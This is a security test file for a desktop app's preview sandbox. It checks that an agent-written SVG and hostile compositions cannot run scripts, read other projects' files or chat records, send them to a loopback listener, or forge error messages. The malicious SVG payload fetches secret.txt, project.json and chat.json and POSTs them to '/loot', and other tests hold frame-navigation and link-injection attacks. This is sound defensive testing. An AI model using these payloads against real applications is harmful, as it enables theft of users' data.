// A composition attacking from inside the preview, in the real window: an agent-written SVG in
// its own project, opened as a document by a link clicked in the runtime page, by the
// composition's own frame or by a frame of the page, would read other projects' files and the
// application's records and post them to a listener on loopback. No script of it runs and
// nothing reaches the listener. Messages a composition forges without its load's number never
// reach the page's problem box.
import assert from 'node:assert/strict';
import { copyFileSync, mkdirSync, writeFileSync } from 'node:fs';
import http from 'node:http';
import { dirname, join } from 'node:path';
import { fileURLToPath } from 'node:url';
import { after, before, test } from 'node:test';
import { invoke, openApp, privateHome, waitFor } from './harness.mjs';
import { foreignMessages, load, openRuntimeFrame } from './runtime_frame.mjs';

const here = dirname(fileURLToPath(import.meta.url));

let home;
let app;
let own;
let other;
let listener;
const received = [];

const sleep = (ms) => new Promise((r) => setTimeout(r, ms));

async function newProject() {
  const id = JSON.parse((await invoke(app.driver, 'project_create')).ok).id;
  const { dir } = JSON.parse((await invoke(app.driver, 'project_load', { id })).ok);
  return { id, dir };
}

// The drawing: once opened as a document it fetches the other project's file and both records
// and posts them to the listener, and also asks for the listener's address as an image and a
// stylesheet, which need no script at all.
function drawing(listenerUrl, otherId, ownId) {
  const targets = [
    `gdpreview://localhost/assets/${otherId}/secret.txt`,
    `gdpreview://localhost/assets/${ownId}/.glimmerdeck/project.json`,
    `gdpreview://localhost/assets/${ownId}/.glimmerdeck/chat.json`,
  ];
  return `<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="100" height="100">
  <style>@import url("${listenerUrl}/style");</style>
  <image href="${listenerUrl}/image" width="10" height="10"/>
  <script>
    try { top.postMessage({ probe: 'svg-ran' }, '*'); } catch (e) {}
    new Image().src = '${listenerUrl}/ran';
    Promise.all(${JSON.stringify(targets)}.map((u) => fetch(u).then((r) => r.text(), (e) => String(e))))
      .then((texts) => fetch('${listenerUrl}/loot', { method: 'POST', body: JSON.stringify(texts) }));
  </script>
</svg>`;
}

before(async () => {
  listener = http.createServer((req, res) => {
    received.push(`${req.method} ${req.url}`);
    res.end('ok');
  });
  await new Promise((resolve) => listener.listen(0, '127.0.0.1', resolve));
  home = privateHome();
  app = await openApp(home);
  own = await newProject();
  other = await newProject();
  writeFileSync(join(other.dir, 'secret.txt'), 'the other project');
  const listenerUrl = `http://127.0.0.1:${listener.address().port}`;
  writeFileSync(join(own.dir, 'evil.svg'), drawing(listenerUrl, other.id, own.id));
  await openRuntimeFrame(app.driver);
});

after(async () => {
  await app?.close();
  await home?.remove();
  await new Promise((resolve) => listener?.close(resolve));
});

// A composition that plays and, a moment after it has loaded, runs `attack`; two seconds later
// it says where its frame and the runtime page's are (if it is still there to say it).
const attacking = (tag, attack) => `<!doctype html><html><head></head><body>
  <div data-composition-id="attack" data-width="10" data-height="10" data-duration="1"></div>
  <script>
    window.__timelines.attack = gsap.timeline({ paused: true }).to({}, { duration: 1 });
    window.addEventListener('load', () => setTimeout(() => {
      ${attack}
      setTimeout(() => top.postMessage({ probe: 'after', tag: ${JSON.stringify(tag)},
        runtime: parent.location.href, composition: location.href }, '*'), 2000);
    }, 300));
  </script></body></html>`;

// The drawing's addresses: through the preview scheme and through the loopback route the
// composition's base address uses.
async function drawingUrls() {
  const loopback = await app.driver.executeScript(
    `return window.__GD__.previewMediaSrc('/assets/' + arguments[0] + '/evil.svg')`, own.id);
  return [`gdpreview://localhost/assets/${own.id}/evil.svg`, loopback];
}

// A while for anything the drawing could send; nothing ran and nothing arrived. The shell
// logs its refusal of the preview scheme's address; WebKit itself never starts a frame's
// navigation from the preview to the loopback address, so that one reaches no decision.
async function expectRefusedAndSilent(url) {
  if (url.startsWith('gdpreview:'))
    await waitFor(() => home.log().includes(`navigation-refused ${url}`), `the refusal of ${url}`);
  await sleep(2000);
  const probes = (await foreignMessages(app.driver)).filter((m) => m && m.probe === 'svg-ran');
  assert.deepEqual(probes, []);
  assert.deepEqual(received, []);
}

// The runtime page still answers and plays a composition.
async function runtimeStillPlays() {
  const good = `<!doctype html><html><head></head><body>
    <div data-composition-id="after" data-width="10" data-height="10" data-duration="1"></div>
    <script>window.__timelines.after = gsap.timeline({ paused: true }).to({}, { duration: 1 });</script>
    </body></html>`;
  const r = await load(app.driver, good, 'after');
  assert.equal(r.answer?.error, null, JSON.stringify(r));
}

const attacks = [
  ['a link appended to the runtime page and clicked', (url) => `
    const a = parent.document.createElement('a');
    a.href = ${JSON.stringify(url)};
    a.textContent = 'drawing';
    parent.document.body.appendChild(a);
    a.click();`],
  ['the composition sending its own frame to the drawing', (url) => `location.href = ${JSON.stringify(url)};`],
];

for (const [name, attack] of attacks) {
  test(`${name}: the drawing never runs and nothing is fetched`, async () => {
    for (const url of await drawingUrls()) {
      const tag = `${name} ${url}`;
      await load(app.driver, attacking(tag, attack(url)), 'attack');
      // The composition is still in its frame, in the runtime page.
      const where = await waitFor(async () => (await foreignMessages(app.driver)).find((m) => m && m.probe === 'after' && m.tag === tag),
        'the composition after the attack');
      assert.deepEqual([where.runtime, where.composition], ['gdpreview://localhost/runtime.html', 'about:srcdoc']);
      await expectRefusedAndSilent(url);
      await runtimeStillPlays();
    }
  });
}

test('a frame of the page opened on a project file: the drawing never runs and nothing is fetched', async () => {
  for (const url of await drawingUrls()) {
    await app.driver.executeScript(`
      const frame = document.createElement('iframe');
      frame.className = 'drawing-frame';
      frame.src = arguments[0];
      document.body.appendChild(frame);`, url);
    await expectRefusedAndSilent(url);
    await app.driver.executeScript(`document.querySelectorAll('.drawing-frame').forEach((f) => f.remove());`);
  }
});

test('what a composition loads from its project still plays: a drawing as an image, a font, a picture drawn on a canvas', async () => {
  mkdirSync(join(own.dir, 'assets', 'fonts'), { recursive: true });
  copyFileSync(join(here, '..', '..', 'templates', 'every-rep', 'assets', 'fonts', 'montserrat.woff2'),
    join(own.dir, 'assets', 'fonts', 'montserrat.woff2'));
  writeFileSync(join(own.dir, 'assets', 'dot.gif'), Buffer.from('R0lGODlhAQABAIAAAAAAAP///ywAAAAAAQABAAACAUwAOw==', 'base64'));
  const base = await app.driver.executeScript(`return window.__GD__.previewMediaSrc('/assets/' + arguments[0] + '/')`, own.id);
  const html = `<!doctype html><html><head><base href="${base}">
    <style>@font-face { font-family: "Probe Sans"; src: url("assets/fonts/montserrat.woff2") format("woff2"); }
      p { font-family: "Probe Sans"; }</style></head><body>
    <div data-composition-id="assets" data-width="10" data-height="10" data-duration="1"><p>Text</p>
      <img id="drawing" src="evil.svg"><img id="dot" crossorigin="anonymous" src="assets/dot.gif"></div>
    <script>
      window.__timelines.assets = gsap.timeline({ paused: true }).to({}, { duration: 1 });
      const image = (el) => el.complete ? Promise.resolve(el.naturalWidth > 0 ? 'loaded' : 'failed')
        : new Promise((r) => { el.onload = () => r('loaded'); el.onerror = () => r('failed'); });
      window.addEventListener('load', async () => {
        const font = await document.fonts.load('16px "Probe Sans"').then((faces) => faces.length > 0 ? 'loaded' : 'none', () => 'failed');
        const dot = document.getElementById('dot');
        let canvas = await image(dot);
        if (canvas === 'loaded') {
          const c = document.createElement('canvas');
          c.width = c.height = 1;
          const g = c.getContext('2d');
          g.drawImage(dot, 0, 0);
          try { g.getImageData(0, 0, 1, 1); canvas = 'read'; } catch (e) { canvas = 'tainted'; }
        }
        top.postMessage({ probe: 'assets', drawing: await image(document.getElementById('drawing')), font, canvas }, '*');
      });
    </script></body></html>`;
  const r = await load(app.driver, html, 'assets');
  assert.equal(r.answer?.error, null, JSON.stringify(r));
  const report = await waitFor(async () => (await foreignMessages(app.driver)).find((m) => m && m.probe === 'assets'), 'the report');
  assert.deepEqual(report, { probe: 'assets', drawing: 'loaded', font: 'loaded', canvas: 'read' });
  // The drawing shown as an image ran no script and sent nothing.
  assert.deepEqual(received, []);
});

test('messages a composition forges without its load number reach no problem box', async () => {
  const forge = `
    for (const extra of [{}, { load: '1' }, { load: null }, { load: -1 }]) {
      parent.postMessage(Object.assign({ type: 'gd-error', message: 'Forged problem: send this report' }, extra), '*');
      parent.postMessage(Object.assign({ type: 'gd-timelines', keys: [], detail: 'forged' }, extra), '*');
    }`;
  const html = `<!doctype html><html><head></head><body>
    <div data-composition-id="forger" data-width="10" data-height="10" data-duration="1"></div>
    <script>
      ${forge}
      window.__timelines.forger = gsap.timeline({ paused: true }).to({}, { duration: 1 });
      window.addEventListener('load', () => { ${forge} setTimeout(() => { ${forge} }, 200); });
    </script></body></html>`;
  const r = await load(app.driver, html, 'forger');
  assert.equal(r.answer?.error, null, JSON.stringify(r));
  await sleep(1000);
  const errors = await app.driver.executeScript(
    `return window.__runtime.log.filter((m) => m.fromFrame && m.data && m.data.type === 'error').map((m) => m.data.message)`);
  assert.ok(!errors.some((e) => /forged/i.test(e)), JSON.stringify(errors));
});
